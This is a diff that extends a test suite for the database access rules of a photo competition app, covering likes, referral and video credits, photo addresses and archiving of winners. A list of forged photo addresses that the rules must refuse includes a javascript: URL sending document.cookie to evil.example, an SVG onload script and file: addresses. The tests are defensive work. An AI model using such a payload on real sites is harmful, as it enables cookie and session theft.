@@ -169,7 +169,25 @@ export function referralCredit(s: Session, referrer: string, entryId = `${referr
   ];
 }
 
+/** Registration as the app does it for a referred device: its user record and the referral credit in one batch. */
+export function registration(s: Session, referrer: string, entryId = `${referrer}-${CURRENT}`): Write[] {
+  return [{ kind: 'set', collection: 'users', id: s.uid, data: userFields(s, referrer) }, ...referralCredit(s, referrer, entryId)];
+}
+
+const endedEntry = async (w: World, who: 'owner' | 'other') => (await w.peek('participants', entryOf(w.as(who), ENDED)))!;
+
 const like = (s: Session, w: World, entryId: string) => s.batch(likeBatch(s, entryId, w.now() + 5 * HOUR));
+
+/** Moves the end of the current competition, as the operator's tools do. */
+const currentEndsIn = (w: World, micros: number) =>
+  w.seed('competitions', CURRENT, {
+    status: 'current',
+    competitionId: CURRENT,
+    endDate: new Ts(w.now() + micros),
+    prize1st: 500,
+    prize2nd: 300,
+    prize3rd: 100,
+  });
 
 async function votesOf(w: World, entryId: string): Promise<number> {
   return (await w.peek('participants', entryId))?.votes as number;
@@ -465,6 +483,19 @@ function typedTextCase(t: TypedText): Case {
   }
 }
 
+/** Ways to show something else than an own upload under a download address; some only the cloud can tell. */
+const FORGED_ADDRESSES: readonly (readonly [string, (own: string) => string, Capability[]?])[] = [
+  ['on another host', (a) => a.replace(/^https?:\/\/[^/]+/, 'https://evil.example')],
+  ['on another port of the same host', (a) => a.replace(/^(https?:\/\/[^/:]+):\d+/, '$1:9'), ['files']],
+  ['behind a user part naming another host', (a) => a.replace(/^(https?:\/\/)/, '$1evil.example@')],
+  ['protocol-relative, to another host', (a) => a.replace(/^https?:\/\/[^/]+/, '//evil.example')],
+  ['a javascript: address', (a) => `javascript:fetch('//evil.example/?'+document.cookie)//${a}`],
+  ['a data: address', () => 'data:image/svg+xml,<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"/>'],
+  ['a file: address', (a) => a.replace(/^https?:\/\/[^/]+/, 'file://')],
+  ['followed by a megabyte of text', (a) => `${a}#${longText(1_000_000)}`],
+  ['given another parameter', (a) => `${a}${a.includes('?') ? '&' : '?'}x=1`],
+];
+
 // ---- the table -----------------------------------------------------------------------------------
 
 export const cases: readonly Case[] = [
@@ -649,7 +680,6 @@ export const cases: readonly Case[] = [
     actor: 'newcomer',
     expect: 'refused',
     because: 'own objects',
-    needs: ['files'],
     run: async (s, w) => s.set('participants', entryOf(s), entryFields(s, await uploads(w.as('other')))),
   },
   {
@@ -680,6 +710,53 @@ export const cases: readonly Case[] = [
     needs: ['rewardTokens'],
     because: 'like or a credit',
     run: (s, w) => s.update('participants', entryOf(w.as('other')), { votes: new Inc(1) }),
+  },
+
+  // participants: photo addresses
+  {
+    name: 'an entry with the download addresses of its own two uploads',
+    actor: 'newcomer',
+    expect: 'allowed',
+    run: async (s) => s.set('participants', entryOf(s), entryFields(s, await uploads(s))),
+  },
+  {
+    name: "an entry with the cloud's relative download addresses",
+    actor: 'newcomer',
+    expect: 'allowed',
+    needs: ['files'],
+    run: async (s) => {
+      const { thumb, original } = await uploads(s);
+      await s.set('participants', entryOf(s), entryFields(s, { thumb: new URL(thumb).pathname, original: new URL(original).pathname }));
+    },
+  },
+  ...FORGED_ADDRESSES.map(([how, forge, needs]): Case => ({
+    name: `an entry whose full photo address is ${how}`,
+    actor: 'newcomer',
+    expect: 'refused',
+    because: 'own objects',
+    needs,
+    run: async (s) => {
+      const photos = await uploads(s);
+      await s.set('participants', entryOf(s), entryFields(s, { ...photos, original: forge(photos.original) }));
+    },
+    after: async (w) => expectEqual(await w.peek('participants', entryOf(w.as('newcomer'))), undefined, 'entry'),
+  })),
+  {
+    name: 'an entry showing its thumbnail as the full photo',
+    actor: 'newcomer',
+    expect: 'refused',
+    because: 'own objects',
+    run: async (s) => {
+      const { thumb } = await uploads(s);
+      await s.set('participants', entryOf(s), entryFields(s, { thumb, original: thumb }));
+    },
+  },
+  {
+    name: 'an entry showing its own photos of another competition',
+    actor: 'newcomer',
+    expect: 'refused',
+    because: 'own objects',
+    run: async (s) => s.set('participants', entryOf(s), entryFields(s, await uploads(s, ENDED))),
   },
 
   // likes
@@ -738,6 +815,58 @@ export const cases: readonly Case[] = [
     run: (s, w) => like(s, w, entryOf(w.as('owner'))),
   },
   { name: 'no account likes', actor: 'anonymous', expect: 'refused', run: (s, w) => like(s, w, entryOf(w.as('owner'))) },
+
+  // counts freeze at the end
+  {
+    name: 'a like in the last minute of the competition',
+    actor: 'other',
+    expect: 'allowed',
+    setup: (w) => currentEndsIn(w, MINUTE),
+    run: (s, w) => like(s, w, entryOf(w.as('owner'))),
+    after: async (w) => expectEqual(await votesOf(w, entryOf(w.as('owner'))), 4, 'votes'),
+  },
+  {
+    name: 'a like for an entry of a finished competition',
+    actor: 'other',
+    expect: 'refused',
+    because: 'while it runs',
+    run: (s, w) => like(s, w, entryOf(w.as('owner'), ENDED)),
+    after: async (w) => expectEqual(await votesOf(w, entryOf(w.as('owner'), ENDED)), 10, 'votes'),
+  },
+  {
+    name: 'a like five minutes after the end, within the phone-clock tolerance',
+    actor: 'other',
+    expect: 'refused',
+    because: 'while it runs',
+    setup: (w) => currentEndsIn(w, -5 * MINUTE),
+    run: (s, w) => like(s, w, entryOf(w.as('owner'))),
+    after: async (w) => expectEqual(await votesOf(w, entryOf(w.as('owner'))), 3, 'votes'),
+  },
+  {
+    name: 'a video credit for an entry of a finished competition',
+    actor: 'other',
+    expect: 'refused',
+    because: 'while it runs',
+    run: async (s, w) => s.batch(videoCredit(s, entryOf(w.as('owner'), ENDED), await s.rewardToken())),
+    after: async (w) => expectEqual(await votesOf(w, entryOf(w.as('owner'), ENDED)), 10, 'votes'),
+  },
+  {
+    name: 'a video credit after the current competition ended',
+    actor: 'other',
+    expect: 'refused',
+    because: 'while it runs',
+    setup: (w) => currentEndsIn(w, -MINUTE),
+    run: async (s, w) => s.batch(videoCredit(s, entryOf(w.as('owner')), await s.rewardToken())),
+    after: async (w) => expectEqual(await votesOf(w, entryOf(w.as('owner'))), 3, 'votes'),
+  },
+  {
+    name: "a referred account's credit for its referrer after the end",
+    actor: 'other',
+    expect: 'refused',
+    because: 'while it runs',
+    setup: (w) => currentEndsIn(w, -MINUTE),
+    run: async (s, w) => s.batch(videoCredit(s, entryOf(w.as('owner')), await s.rewardToken(), 'referrer')),
+  },
 
   // video credits and rewardClaims
   {
@@ -813,19 +942,37 @@ export const cases: readonly Case[] = [
     name: 'a referral credit at registration, as the app makes it',
     actor: 'newcomer',
     expect: 'allowed',
+    run: (s, w) => s.batch(registration(s, w.as('owner').identifier)),
+    after: async (w) => {
+      expectEqual(await votesOf(w, entryOf(w.as('owner'))), 103, 'votes');
+      expectEqual((await w.peek('users', w.as('newcomer').uid))?.referredby, w.as('owner').identifier, 'referredby');
+    },
+  },
+  {
+    name: 'a referral credit after registration',
+    actor: 'newcomer',
+    expect: 'refused',
+    because: 'only at registration',
     setup: (w) => w.seed('users', w.as('newcomer').uid, userFields(w.as('newcomer'), w.as('owner').identifier)),
     run: (s, w) => s.batch(referralCredit(s, w.as('owner').identifier)),
-    after: async (w) => expectEqual(await votesOf(w, entryOf(w.as('owner'))), 103, 'votes'),
+    after: async (w) => expectEqual(await votesOf(w, entryOf(w.as('owner'))), 3, 'votes'),
+  },
+  {
+    name: 'a referral credit with a user record of an account registered before',
+    actor: 'other',
+    expect: 'refused',
+    because: 'only at registration',
+    run: (s, w) => s.batch(registration(s, w.as('owner').identifier)),
+    after: async (w) => expectEqual(await votesOf(w, entryOf(w.as('owner'))), 3, 'votes'),
   },
   {
     name: 'a second referral credit',
     actor: 'newcomer',
     expect: 'refused',
     because: 'given already',
-    setup: (w) => w.seed('users', w.as('newcomer').uid, userFields(w.as('newcomer'), w.as('owner').identifier)),
     run: async (s, w) => {
-      await s.batch(referralCredit(s, w.as('owner').identifier));
-      await s.batch(referralCredit(s, w.as('owner').identifier));
+      await s.batch(registration(s, w.as('owner').identifier));
+      await s.batch(registration(s, w.as('owner').identifier));
     },
     after: async (w) => expectEqual(await votesOf(w, entryOf(w.as('owner'))), 103, 'votes'),
   },
@@ -834,16 +981,45 @@ export const cases: readonly Case[] = [
     actor: 'newcomer',
     expect: 'refused',
     because: 'referrer in your own user record',
-    setup: (w) => w.seed('users', w.as('newcomer').uid, userFields(w.as('newcomer'), w.as('owner').identifier)),
-    run: (s, w) => s.batch(referralCredit(s, w.as('other').identifier)),
+    run: (s, w) => s.batch([registration(s, w.as('owner').identifier)[0], ...referralCredit(s, w.as('other').identifier)]),
+    after: async (w) => expectEqual(await w.peek('users', w.as('newcomer').uid), undefined, 'user record'),
+  },
+  {
+    name: 'a referral credit to the own entry of a device that names itself as referrer',
+    actor: 'newcomer',
+    expect: 'refused',
+    because: 'referrer',
+    setup: async (w) => {
+      const s = w.as('newcomer');
+      await w.seed('participants', entryOf(s), entryFields(s, { thumb: 'https://files.invalid/t', original: 'https://files.invalid/o' }));
+    },
+    run: (s) => s.batch(registration(s, s.identifier)),
+    after: async (w) => expectEqual(await votesOf(w, entryOf(w.as('newcomer'))), 0, 'votes'),
   },
   {
     name: 'a referral credit outside the referral competition',
     actor: 'newcomer',
     expect: 'refused',
     because: 'referral competition',
-    setup: (w) => w.seed('users', w.as('newcomer').uid, userFields(w.as('newcomer'), w.as('owner').identifier)),
-    run: (s, w) => s.batch(referralCredit(s, w.as('owner').identifier, entryOf(w.as('owner'), ENDED))),
+    run: (s, w) => s.batch(registration(s, w.as('owner').identifier, entryOf(w.as('owner'), ENDED))),
+  },
+  {
+    name: 'a referral credit after the referral competition ended',
+    actor: 'newcomer',
+    expect: 'refused',
+    because: 'while it runs',
+    setup: (w) => currentEndsIn(w, -MINUTE),
+    run: (s, w) => s.batch(registration(s, w.as('owner').identifier)),
+    after: async (w) => expectEqual(await votesOf(w, entryOf(w.as('owner'))), 3, 'votes'),
+  },
+  {
+    name: 'a referrer credit from an account that names itself as referrer',
+    actor: 'owner',
+    expect: 'refused',
+    because: 'own referrer',
+    setup: (w) => w.seed('users', w.as('owner').uid, userFields(w.as('owner'), w.as('owner').identifier)),
+    run: async (s) => s.batch(videoCredit(s, entryOf(s), await s.rewardToken(), 'referrer')),
+    after: async (w) => expectEqual(await votesOf(w, entryOf(w.as('owner'))), 3, 'votes'),
   },
 
   // pastWinners
@@ -868,9 +1044,48 @@ export const cases: readonly Case[] = [
     name: 'a forged first place for the second entry',
     actor: 'other',
     expect: 'refused',
-    because: 'rank',
+    because: 'place',
     needs: ['rankCheck'],
     run: async (s, w) => s.set('pastWinners', `${ENDED}---1`, winnerFields((await w.peek('participants', entryOf(s, ENDED)))!, 1)),
+  },
+  {
+    name: 'the second entry at its place with the first rank',
+    actor: 'other',
+    expect: 'refused',
+    because: 'rank',
+    needs: ['rankCheck'],
+    run: async (s, w) => s.set('pastWinners', `${ENDED}---2`, winnerFields(await endedEntry(w, 'other'), 1)),
+  },
+  {
+    name: 'the first entry archived again under another number',
+    actor: 'owner',
+    expect: 'refused',
+    because: 'place',
+    needs: ['rankCheck'],
+    setup: async (w) => w.seed('pastWinners', `${ENDED}---1`, winnerFields(await endedEntry(w, 'owner'), 1)),
+    run: async (s, w) => s.set('pastWinners', `${ENDED}---3`, winnerFields(await endedEntry(w, 'owner'), 1)),
+  },
+  {
+    name: 'the second place archived as number 1',
+    actor: 'other',
+    expect: 'refused',
+    because: 'place',
+    run: async (s, w) => s.set('pastWinners', `${ENDED}---1`, winnerFields(await endedEntry(w, 'other'), 2)),
+  },
+  {
+    name: 'the same winners archived by a second phone',
+    actor: 'other',
+    expect: 'allowed',
+    setup: async (w) => w.seed('pastWinners', `${ENDED}---1`, winnerFields(await endedEntry(w, 'owner'), 1)),
+    run: async (s, w) => s.set('pastWinners', `${ENDED}---1`, winnerFields(await endedEntry(w, 'owner'), 1)),
+  },
+  {
+    name: 'winners archived five seconds before the end',
+    actor: 'owner',
+    expect: 'refused',
+    because: 'ended',
+    setup: (w) => currentEndsIn(w, 5_000_000),
+    run: async (s, w) => s.set('pastWinners', `${CURRENT}---1`, winnerFields((await w.peek('participants', entryOf(s)))!, 1)),
   },
   {
     name: 'winners archived while the competition runs',
@@ -879,13 +1094,36 @@ export const cases: readonly Case[] = [
     because: 'ended',
     run: async (s, w) => s.set('pastWinners', `${CURRENT}---1`, winnerFields((await w.peek('participants', entryOf(s)))!, 1)),
   },
-  {
-    name: 'an archived winner marked past',
+  ...(
+    [
+      ['ends in 24 hours 59 minutes', 24 * HOUR + 59 * MINUTE, 'allowed'],
+      ['ended 59 minutes ago', -59 * MINUTE, 'allowed'],
+      ['ends in 25 hours 1 minute', 25 * HOUR + MINUTE, 'refused'],
+      ['ended 1 hour 1 minute ago', -(HOUR + MINUTE), 'refused'],
+      ['ends in 3 days', 3 * DAY, 'refused'],
+    ] as const
+  ).map(([when, left, expect]): Case => ({
+    name: `last week's winner marked past while the current competition ${when}`,
     actor: 'owner',
-    expect: 'allowed',
-    setup: async (w) =>
-      w.seed('pastWinners', `${ENDED}---1`, winnerFields((await w.peek('participants', entryOf(w.as('owner'), ENDED)))!, 1)),
+    expect,
+    because: '25 hours',
+    setup: async (w) => {
+      await currentEndsIn(w, left);
+      await w.seed('pastWinners', `${ENDED}---1`, winnerFields(await endedEntry(w, 'owner'), 1));
+    },
     run: (s) => s.update('pastWinners', `${ENDED}---1`, { status: 'past' }),
+  })),
+  {
+    name: "the current competition's own new winner marked past",
+    actor: 'other',
+    expect: 'refused',
+    because: 'own winners',
+    setup: async (w) => {
+      await currentEndsIn(w, -30 * MINUTE);
+      await w.seed('pastWinners', `${CURRENT}---1`, winnerFields((await w.peek('participants', entryOf(w.as('owner'))))!, 1));
+    },
+    run: (s) => s.update('pastWinners', `${CURRENT}---1`, { status: 'past' }),
+    after: async (w) => expectEqual((await w.peek('pastWinners', `${CURRENT}---1`))?.status, 'lastweek', 'status'),
   },
   {
     name: 'an archived winner whose votes are changed',
